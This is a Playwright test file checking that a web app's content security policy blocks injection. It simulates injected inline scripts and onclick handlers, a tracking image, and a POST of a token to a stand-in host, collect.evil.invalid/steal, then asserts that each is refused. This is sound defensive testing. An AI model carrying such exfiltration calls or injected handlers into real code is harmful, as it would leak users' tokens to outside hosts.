import type { Page } from '@playwright/test'
import { API, expect, openRoute, test, topFrame } from './fixtures'

/** Every report of the page's content policy, from the start of the page on. */
async function violations(page: Page): Promise<string[]> {
  const seen: string[] = []
  await page.exposeFunction('__policyViolation', (v: string) => void seen.push(v))
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) => {
      void (window as unknown as { __policyViolation(v: string): void }).__policyViolation(`${e.effectiveDirective} ${e.blockedURI}`)
    })
  })
  return seen
}

test.beforeEach(async ({ api }) => api.state({ latestVersion: '1.1.1' }))

test('the app runs under its content policy: no script but its own runs, nothing loads from elsewhere', async ({ page, api }) => {
  const seen = await violations(page)
  await page.goto('/')
  const home = topFrame(page)
  await expect(home).toHaveAttribute('data-page', 'pages/index/index')
  // the server's pictures show
  await expect(home.getByTestId('tech-card').first()).toBeVisible()
  await expect
    .poll(() => home.locator('img[src^="http://localhost"]').evaluateAll((imgs) => imgs.filter((i) => (i as HTMLImageElement).naturalWidth > 0).length))
    .toBeGreaterThan(0)
  // a page with the server's rich text: its style attributes apply, its pictures show
  await api.script({ path: 'index/getArticle', data: { content: `<p style="color:#24c273">正文</p><img src="${API}/seed/league-690x200.png" alt="横幅">` } })
  await openRoute(page, 'agreenment', { page_title: '用户协议', page_type: 6 })
  const text = topFrame(page).getByTestId('rich-text')
  await expect(text.getByText('正文')).toHaveCSS('color', 'rgb(36, 194, 115)')
  await expect.poll(() => text.locator('img').evaluate((i) => (i as HTMLImageElement).naturalWidth)).toBeGreaterThan(0)
  expect(seen).toEqual([])

  // what an injection would try
  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script')
    script.textContent = 'window.__inlineRan = true'
    document.head.append(script)
    const handler = document.createElement('div')
    handler.setAttribute('onclick', 'window.__handlerRan = true')
    document.body.append(handler)
    handler.click()
    const picture = await new Promise<string>((done) => {
      const img = new Image()
      img.onload = () => done('loaded')
      img.onerror = () => done('refused')
      img.src = 'https://pictures.evil.invalid/track.png'
    })
    const call = await fetch('https://collect.evil.invalid/steal', { method: 'POST', body: 'token' }).then(
      () => 'sent',
      () => 'refused',
    )
    const w = window as unknown as { __inlineRan?: boolean; __handlerRan?: boolean }
    return { inline: !!w.__inlineRan, handler: !!w.__handlerRan, picture, call }
  })
  expect(outcome).toEqual({ inline: false, handler: false, picture: 'refused', call: 'refused' })
  await expect.poll(() => [...new Set(seen.map((v) => v.split(' ')[0]))].sort()).toEqual(['connect-src', 'img-src', 'script-src-attr', 'script-src-elem'])
  expect(seen.filter((v) => v.startsWith('connect-src') || v.startsWith('img-src'))).toEqual(
    expect.arrayContaining(['img-src https://pictures.evil.invalid/track.png', 'connect-src https://collect.evil.invalid/steal']),
  )
  // the API server is not among what was refused
  expect(seen.some((v) => v.includes(API))).toBe(false)
})
